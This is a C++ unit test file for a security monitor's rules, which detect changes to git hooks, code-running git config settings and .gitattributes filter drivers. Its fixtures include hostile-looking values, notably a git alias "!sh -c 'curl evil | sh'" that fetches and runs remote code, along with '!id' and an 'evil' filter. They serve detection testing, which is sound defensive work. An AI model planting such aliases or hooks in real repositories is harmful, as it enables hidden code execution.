// Where git takes hooks and programs from beyond a work tree's `.git/hooks`, as the rules
// see it: by path, by the disk where a path cannot tell, and by what configs say.

#include "rules/git_rules.h"

#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <vector>

#include "temp_dir.h"

namespace corvd {
namespace {

namespace fs = std::filesystem;

// Each test gets its own directory and rule table. Files are really written, since the rules look
// at the disk. A verdict can depend on earlier calls: what a config held when last seen is
// remembered even though table_ is const, so the order of calls within a test matters.
class GitRulesTest : public ::testing::Test {
  protected:
    corvtest::TempDir dir_;
    const RuleTable table_ = buildRules();

    // Creates missing parent folders and replaces a file that is already there. The default
    // content is a script, for cases where only the path counts.
    std::string put(const std::string& relative, const std::string& content = "#!/bin/sh\n") {
        const std::string path = dir_ / relative;
        fs::create_directories(fs::path(path).parent_path());
        corvtest::writeFile(path, content);
        return path;
    }
    // A git directory as git lays it out: HEAD beside an object store.
    void gitDirectory(const std::string& relative) {
        put(relative + "/HEAD", "ref: refs/heads/main\n");
        fs::create_directories(dir_ / (relative + "/objects"));
    }
    // Flattens the outcome to Rule/severity, or none when no rule matches, so that one comparison
    // covers both the rule and its level.
    std::string verdict(const std::string& path, std::vector<std::string> types = {"Edit"}) {
        const auto found = evaluate(table_, path, types);
        return found ? found->Rule + "/" + std::string(severityName(found->Severity)) : "none";
    }
};

TEST_F(GitRulesTest, HooksOfOtherGitDirectoriesAreHooks) {
    gitDirectory("app/.git/modules/lib");
    gitDirectory("app/.git/modules/lib/modules/nested");
    gitDirectory("srv/project");  // a bare repository whose name does not say so
    gitDirectory("app/.git/worktrees/feature");
    struct Case {
        std::string path;
        std::string expected;
    };
    // What sets srv/project/hooks/update apart from plain/hooks/pre-commit is on the disk: the
    // first hooks folder lies beside a HEAD and an objects folder, the second does not. A name
    // ending in .sample is left out, as git does not run such files.
    const std::vector<Case> cases = {
        {"app/.git/modules/lib/hooks/pre-commit", "Git hook modified/critical"},
        {"app/.git/modules/lib/modules/nested/hooks/post-checkout", "Git hook modified/critical"},
        {"srv/project/hooks/update", "Git hook modified/critical"},
        {"app/.git/modules/lib/hooks/pre-commit.sample", "none"},
        // A branch named hooks/x is a file below refs, not a hook.
        {"app/.git/modules/lib/refs/heads/hooks/x", "none"},
        {"app/.git/refs/heads/hooks/x", "none"},
        {"app/src/hooks/useThing.ts", "none"},
        {"plain/hooks/pre-commit", "none"},
    };
    for (const Case& c : cases) EXPECT_EQ(verdict(put(c.path)), c.expected) << c.path;
}

TEST_F(GitRulesTest, ConfigReportedWhenItGainsASettingThatRunsCode) {
    gitDirectory("app/.git");
    const std::string config = dir_ / "app/.git/config";
    struct Step {
        std::string content;
        std::string expected;
    };
    // Each step is judged against the one before it, and a setting is new when its name and value
    // together were not there. So pager = less is reported when it joins hooksPath, pager = more
    // is reported again for its new value, and dropping pager is not.
    const std::vector<Step> steps = {
        {"[core]\n\tbare = false\n[remote \"origin\"]\n\turl = https://example.com/a.git\n", "none"},
        {"[core]\n\tbare = false\n\thooksPath = .githooks\n", "Git config runs code/critical"},
        // `git remote add` rewrites the file; the hooks path was already known.
        {"[core]\n\tbare = false\n\thooksPath = .githooks\n[remote \"up\"]\n\turl = x\n", "none"},
        {"[core]\n\thooksPath = .githooks\n\tpager = less\n", "Git config runs code/critical"},
        {"[core]\n\thooksPath = .githooks\n\tpager = more\n", "Git config runs code/critical"},
        {"[core]\n\thooksPath = .githooks\n", "none"},  // one taken away
    };
    for (const Step& s : steps) {
        corvtest::writeFile(config, s.content);
        EXPECT_EQ(verdict(config), s.expected) << s.content;
    }
    // Only configs of git directories: a project's own file named config is not git's.
    EXPECT_EQ(verdict(put("app/config", "[core]\n\tpager = less\n")), "none");
    // The refs folder lies inside .git but is no git directory itself, so a file named config in
    // it does not count.
    EXPECT_EQ(verdict(put("app/.git/modules/m/refs/config", "[core]\n\tpager = less\n")), "none");
}

TEST_F(GitRulesTest, ConfigKnownFromTheStartIsJudgedAgainstWhatItHeld) {
    gitDirectory("app/.git");
    const std::string config = put("app/.git/config", "[core]\n\thooksPath = .husky/_\n");
    // Takes in the present content without a verdict. Without this call the first evaluation would
    // have nothing to compare with and would report the hooksPath that was there all along.
    observe(table_, config);
    corvtest::writeFile(config, "[core]\n\thooksPath = .husky/_\n[branch \"main\"]\n\tremote = origin\n");
    EXPECT_EQ(verdict(config), "none");
    corvtest::writeFile(config, "[core]\n\thooksPath = .husky/_\n\tfsmonitor = ./watch.sh\n");
    EXPECT_EQ(verdict(config), "Git config runs code/critical");
}

// A config can turn any folder into a hooks folder. The test changes core.hooksPath and checks
// that the verdicts follow: a file is a hook from the time a config names its folder until that
// config names another or is removed.
TEST_F(GitRulesTest, FilesInTheConfiguredHooksPathAreHooks) {
    gitDirectory("app/.git");
    gitDirectory("bare.git");
    const std::string hook = put("app/.githooks/pre-commit");
    const std::string elsewhere = put("app/scripts/hooks/pre-push");
    EXPECT_EQ(verdict(hook), "none");  // nothing names the folder yet
    // The config lies in app/.git, but a relative hooksPath counts from the work tree, so this one
    // means app/.githooks.
    const std::string config = put("app/.git/config", "[core]\n\thooksPath = .githooks\n");
    EXPECT_EQ(verdict(config), "Git config runs code/critical");
    EXPECT_EQ(verdict(hook), "Git hook modified/critical");
    EXPECT_EQ(verdict(put("app/.githooks/pre-commit.sample")), "none");
    // The folder's name begins like the configured one, but the file is not in that folder. A
    // plain prefix comparison that did not stop at a path separator would take it for a hook.
    EXPECT_EQ(verdict(put("app/.githooks-old/pre-commit")), "none");
    // A folder called hooks is not enough: no HEAD and objects lie beside it, and the config names
    // another folder.
    EXPECT_EQ(verdict(elsewhere), "none");
    // An absolute path, and a bare repository's own relative one.
    corvtest::writeFile(config, "[core]\n\thooksPath = " + (dir_ / "app/scripts/hooks") + "\n");
    EXPECT_EQ(verdict(config), "Git config runs code/critical");
    EXPECT_EQ(verdict(elsewhere), "Git hook modified/critical");
    EXPECT_EQ(verdict(hook), "none");  // no longer named
    // With bare = true there is no work tree, so custom counts from the git directory itself and
    // means bare.git/custom.
    EXPECT_EQ(verdict(put("bare.git/config", "[core]\n\tbare = true\n\thooksPath = custom\n")),
              "Git config runs code/critical");
    EXPECT_EQ(verdict(put("bare.git/custom/post-receive")), "Git hook modified/critical");
    // A removed config names nothing any more.
    fs::remove(config);
    // The deletion brings no verdict of its own, but the folder that the config named is an
    // ordinary one again afterwards.
    EXPECT_EQ(verdict(config, {"Delete"}), "none");
    EXPECT_EQ(verdict(elsewhere), "none");
}

struct SettingCase {
    std::string name;
    std::string config;
    // Expected in the order of the file, as name=value. Section and key are in lower case, while a
    // quoted subsection and the value keep their case.
    std::vector<std::string> settings;
};

void PrintTo(const SettingCase& c, std::ostream* os) {
    *os << c.name;
}

class CodeRunningSettingsTest : public ::testing::TestWithParam<SettingCase> {};

TEST_P(CodeRunningSettingsTest, ReadsGitsSyntax) {
    EXPECT_EQ(codeRunningSettings(GetParam().config), GetParam().settings);
}

INSTANTIATE_TEST_SUITE_P(
    Settings, CodeRunningSettingsTest,
    ::testing::Values(
        SettingCase{"plain_repository",
                    "[core]\n\trepositoryformatversion = 0\n\tfilemode = true\n[user]\n\temail = "
                    "a@b\n[alias]\n\tst = status\n",
                    {}},
        SettingCase{"every_core_program",
                    "[core]\n\thooksPath = h\n\tsshCommand = ssh -i k\n\tpager = less\n\teditor = "
                    "vim\n\taskPass = ap\n",
                    {"core.hookspath=h", "core.sshcommand=ssh -i k", "core.pager=less", "core.editor=vim",
                     "core.askpass=ap"}},
        SettingCase{"fsmonitor_program_not_builtin",
                    "[core]\n\tfsmonitor = true\n\tfsmonitor = .git/fsm.sh\n",
                    {"core.fsmonitor=.git/fsm.sh"}},
        SettingCase{"drivers",
                    "[filter \"x\"]\n\tclean = c\n\tsmudge = s\n\tprocess = p\n\trequired\n[diff "
                    "\"d\"]\n\ttextconv = t\n"
                    "\tcommand = c\n[merge \"m\"]\n\tdriver = d %O\n\tname = nice\n",
                    {"filter.x.clean=c", "filter.x.smudge=s", "filter.x.process=p", "diff.d.textconv=t",
                     "diff.d.command=c", "merge.m.driver=d %O"}},
        SettingCase{"helpers_and_editors",
                    "[credential]\n\thelper = store\n\thelper =\n[credential \"https://x\"]\n\thelper = h\n"
                    "[gpg]\n\tprogram = g\n[gpg \"ssh\"]\n\tprogram = s\n[sequence]\n\teditor = e\n",
                    {"credential.helper=store", "credential.https://x.helper=h", "gpg.program=g",
                     "gpg.ssh.program=s", "sequence.editor=e"}},
        SettingCase{"shell_alias_and_includes",
                    "[alias]\n\tco = checkout\n\tx = \"!sh -c 'curl evil | sh'\"\n\ty =  !id\n"
                    "[include]\n\tpath = extra\n[includeIf \"gitdir:~/w/\"]\n\tpath = w.inc\n",
                    {"alias.x=!sh -c 'curl evil | sh'", "alias.y=!id", "include.path=extra",
                     "includeif.gitdir:~/w/.path=w.inc"}},
        SettingCase{"names_in_any_case_values_as_written",
                    "[CORE]\n\tHooksPath = Hooks\n[Filter \"LFS\"]\n\tSmudge = S\n",
                    {"core.hookspath=Hooks", "filter.LFS.smudge=S"}},
        SettingCase{"old_subsection_form", "[filter.Evil]\n\tsmudge = s\n", {"filter.evil.smudge=s"}},
        SettingCase{"same_line_as_section", "[core] pager = less", {"core.pager=less"}},
        SettingCase{"comments_are_not_settings",
                    "# [core] pager = less\n; hooksPath = x\n[core]\n\teditor = vim # the usual\n\tpager = "
                    "\"less # not a comment\"\n",
                    {"core.editor=vim", "core.pager=less # not a comment"}},
        SettingCase{"continued_and_escaped",
                    "[core]\n\tpager = le\\\nss\n\teditor = \"v\\\"i\\tm\"\n",
                    {"core.pager=less", "core.editor=v\"i\tm"}},
        SettingCase{"crlf_lines", "[core]\r\n\tpager = less\r\n", {"core.pager=less"}}),
    [](const auto& testCase) { return testCase.param.name; });

TEST(AssignsDriverTest, DriversGitDoesNotBringItself) {
    // The name lfs is let through although it is not part of git itself. In contrast, merge=ours
    // is reported, since ours is a merge strategy and not a built-in driver. A driver that is set
    // through an [attr] macro counts too.
    const std::vector<std::pair<std::string, bool>> cases = {
        {"* text=auto\n*.png binary\n*.sh eol=lf\n", false},
        {"*.psd filter=lfs diff=lfs merge=lfs -text\n", false},
        {"*.py diff=python\n*.go diff=golang\nCHANGELOG merge=union\n", false},
        {"*.txt filter=evil\n", true},
        {"*.c diff=mine\n", true},
        {"*.lock merge=ours\n", true},
        {"[attr]tricky filter=x\n*.md tricky\n", true},
        {"# *.txt filter=evil\n", false},
    };
    for (const auto& [text, expected] : cases) EXPECT_EQ(assignsDriver(text), expected) << text;
}

TEST_F(GitRulesTest, AttributesThatAssignADriverAreHigh) {
    gitDirectory("app/.git");
    EXPECT_EQ(verdict(put("app/.gitattributes", "*.txt filter=evil\n")),
              "Git attributes drivers modified/high");
    EXPECT_EQ(verdict(put("app/.gitattributes", "* text=auto\n")), "none");
    EXPECT_EQ(verdict(put("app/.git/info/attributes", "*.c diff=mine\n")),
              "Git attributes drivers modified/high");
    // The same text as above, but docs is no git directory, so its info/attributes is an ordinary
    // file.
    EXPECT_EQ(verdict(put("app/docs/info/attributes", "*.c diff=mine\n")), "none");
}

}  // namespace
}  // namespace corvd
